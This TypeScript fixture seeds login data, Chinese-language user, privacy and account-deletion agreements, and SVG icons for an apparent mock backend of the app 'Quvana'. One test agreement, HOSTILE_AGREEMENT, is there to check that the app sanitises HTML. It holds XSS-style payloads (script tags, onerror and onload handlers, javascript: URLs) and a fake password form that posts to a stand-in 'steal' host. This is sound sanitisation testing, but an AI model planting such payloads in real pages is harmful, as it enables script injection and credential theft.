// Sign-in, agreements and first-login profile: the agreement texts, the WeChat
// and Apple identities already bound to seed users, and the pictures of the
// identity page that the object storage holds.

export interface OauthIdentitySeed {
  provider: 'wechat' | 'apple'
  /** The phone's account tag the simulated provider puts into its code or token. */
  account: string
  user_id: number
}

export interface LoginArea {
  /** Config texts by key, as GET "/api/v1/configs/{key}" answers them. */
  configs: Record<string, string>
  identities: OauthIdentitySeed[]
  /** Issued captchas by id. */
  captchas: Record<string, { code: string; expiresAt: number }>
  /** The last captcha issued, for tests that cannot read the picture. */
  lastCaptchaId: string
  /** The last SMS code per phone. */
  sms: Record<string, { code: string; sentAt: number; expiresAt: number; tries: number }>
  /** Pending bind steps by ticket. */
  tickets: Record<string, { provider: 'wechat' | 'apple'; account: string; full_name: string; expiresAt: number }>
}

const USER_AGREEMENT = `
<h2>Quvana 服务协议</h2>
<p>欢迎使用 Quvana（以下简称“本服务”）。在使用本服务前，请您仔细阅读并充分理解本协议的全部内容，特别是以<strong>加粗</strong>形式提示您注意的条款。</p>
<h3>一、账号注册与使用</h3>
<p>1. 您可以使用手机号、微信或 Apple ID 登录本服务。未注册的手机号登录后将自动注册。</p>
<p>2. 您应妥善保管账号与密码，<strong>因您保管不善造成的损失由您自行承担</strong>。</p>
<h3>二、内容生成与发布</h3>
<ul>
  <li>通过本服务生成的视频素材，您应确保其用途合法合规；</li>
  <li>发布至第三方平台时，请遵守相应平台的规则；</li>
  <li>本服务可能对 AI 生成的内容添加标识。</li>
</ul>
<h3>三、积分与费用</h3>
<p>部分功能需要消耗积分，积分规则以页面展示为准。已消耗的积分不予退还。</p>
<h3>四、协议的变更</h3>
<p>我们可能适时修订本协议，修订后的协议将在应用内公布。详细说明请见 <a href="https://example.com/quvana/terms">完整条款</a>。</p>
<p>更新日期：2026 年 10 月 1 日</p>
`

const PRIVACY_POLICY = `
<h2>Quvana 隐私条款</h2>
<p>我们非常重视您的个人信息和隐私保护。本条款说明我们如何收集、使用、存储和保护您的信息。</p>
<h3>一、我们收集的信息</h3>
<table>
  <thead><tr><th>场景</th><th>信息</th></tr></thead>
  <tbody>
    <tr><td>登录注册</td><td>手机号、第三方账号标识</td></tr>
    <tr><td>完善资料</td><td>性别、年龄、职业</td></tr>
    <tr><td>上传素材</td><td>您主动选择的图片与视频</td></tr>
  </tbody>
</table>
<h3>二、权限的使用</h3>
<p>相机与相册权限仅在您主动拍摄或选择素材时申请，您可以随时在系统设置中关闭。</p>
<h3>三、您的权利</h3>
<p>您可以查询、更正和删除您的个人信息，也可以注销账号。</p>
<blockquote>如有疑问，请通过「我的-设置-意见反馈」与我们联系。</blockquote>
`

const DELETION_AGREEMENT = `
<h2>账号注销协议</h2>
<p>注销账号是不可恢复的操作，请您在注销前仔细阅读以下内容：</p>
<ol>
  <li>注销后，您将无法再登录、使用该账号；</li>
  <li>账号内的积分、奖金余额和生成记录将被清除；</li>
  <li>已绑定的带货账号将自动解除绑定。</li>
</ol>
<p>如您确认注销，请返回上一页继续操作。</p>
`

/** An agreement that tries every trick; the app must show only its text. */
const HOSTILE_AGREEMENT = `
<h2>服务协议（测试）</h2>
<p id="lead" class="qv-mask" style="position:fixed;inset:0;background:red">第一条 请阅读本协议。</p>
<script>window.__hostile = (window.__hostile || 0) + 1</script>
<img src="x" onerror="window.__hostile = (window.__hostile || 0) + 1">
<svg onload="window.__hostile = (window.__hostile || 0) + 1"><circle r="4"></circle></svg>
<p><a href="javascript:window.__hostile=(window.__hostile||0)+1">点击领取奖励</a></p>
<style>body { display: none }</style>
<iframe src="javascript:parent.__hostile=(parent.__hostile||0)+1"></iframe>
<form action="https://example.invalid/steal"><input name="password" placeholder="请输入密码"><button>提交</button></form>
<p onmouseover="window.__hostile = 1">第二条 祝您使用愉快。</p>
`

// Pictures of the identity page, drawn for the dev service.
const PERSONAL_ICON = `<svg xmlns="http://www.w3.org/2000/svg" width="112" height="112" viewBox="0 0 112 112">
<defs><linearGradient id="g" x1="0" y1="0" x2="1" y2="1"><stop offset="0" stop-color="#ffd27a"/><stop offset="1" stop-color="#f79b00"/></linearGradient></defs>
<rect width="112" height="112" rx="28" fill="#fff4e0"/>
<circle cx="56" cy="44" r="17" fill="url(#g)"/>
<path d="M26 88c3-17 15-27 30-27s27 10 30 27z" fill="url(#g)"/>
<path d="M78 24l3 6 6 1-4.5 4 1 6-5.5-3-5.5 3 1-6L69 31l6-1z" fill="#ffb020"/>
</svg>`

const PRO_ICON = `<svg xmlns="http://www.w3.org/2000/svg" width="112" height="112" viewBox="0 0 112 112">
<defs><linearGradient id="b" x1="0" y1="0" x2="1" y2="1"><stop offset="0" stop-color="#7aa7ff"/><stop offset="1" stop-color="#3366ff"/></linearGradient></defs>
<rect width="112" height="112" rx="28" fill="#e6eeff"/>
<rect x="26" y="40" width="60" height="42" rx="8" fill="url(#b)"/>
<path d="M44 40v-6a6 6 0 0 1 6-6h12a6 6 0 0 1 6 6v6" fill="none" stroke="#3366ff" stroke-width="5"/>
<path d="M34 72l12-12 9 8 15-16" fill="none" stroke="#fff" stroke-width="5" stroke-linecap="round" stroke-linejoin="round"/>
</svg>`

const DECORATION = `<svg xmlns="http://www.w3.org/2000/svg" width="750" height="520" viewBox="0 0 750 520" preserveAspectRatio="none">
<defs>
<linearGradient id="s" x1="0" y1="0" x2="0" y2="1"><stop offset="0" stop-color="#c9dcfb"/><stop offset="1" stop-color="#e2edfb" stop-opacity="0"/></linearGradient>
<radialGradient id="o" cx=".5" cy=".5" r=".5"><stop offset="0" stop-color="#ffd591" stop-opacity=".9"/><stop offset="1" stop-color="#ffd591" stop-opacity="0"/></radialGradient>
<linearGradient id="w" x1="0" y1="0" x2="0" y2="1"><stop offset="0" stop-color="#ffffff" stop-opacity=".4"/><stop offset="1" stop-color="#ffffff" stop-opacity="0"/></linearGradient>
</defs>
<rect width="750" height="520" fill="url(#s)"/>
<circle cx="640" cy="90" r="170" fill="url(#o)"/>
<circle cx="110" cy="40" r="120" fill="#ffffff" fill-opacity=".35"/>
<path d="M0 300c140-60 260-40 380 0s260 50 370-10v230H0z" fill="url(#w)"/>
</svg>`

export const IDENTITY_OBJECTS: Record<string, string> = {
  'uploads/202610/13f347f3a379d42d7879d589e2302450.svg': PERSONAL_ICON,
  'uploads/202610/457d9b668159546fadd29cf6b933640c.svg': PRO_ICON,
  'uploads/202610/170b2576b8dc024bf6ef99e87cfdc490.svg': DECORATION,
}

export function loginSeed(options: { hostileAgreement?: boolean } = {}): LoginArea {
  return {
    configs: {
      user_agreement: options.hostileAgreement ? HOSTILE_AGREEMENT : USER_AGREEMENT,
      privacy_policy: PRIVACY_POLICY,
      account_deletion_agreement: DELETION_AGREEMENT,
    },
    identities: [
      { provider: 'wechat', account: 'u1003', user_id: 1003 },
      { provider: 'apple', account: 'u1001', user_id: 1001 },
    ],
    captchas: {},
    lastCaptchaId: '',
    sms: {},
    tickets: {},
  }
}
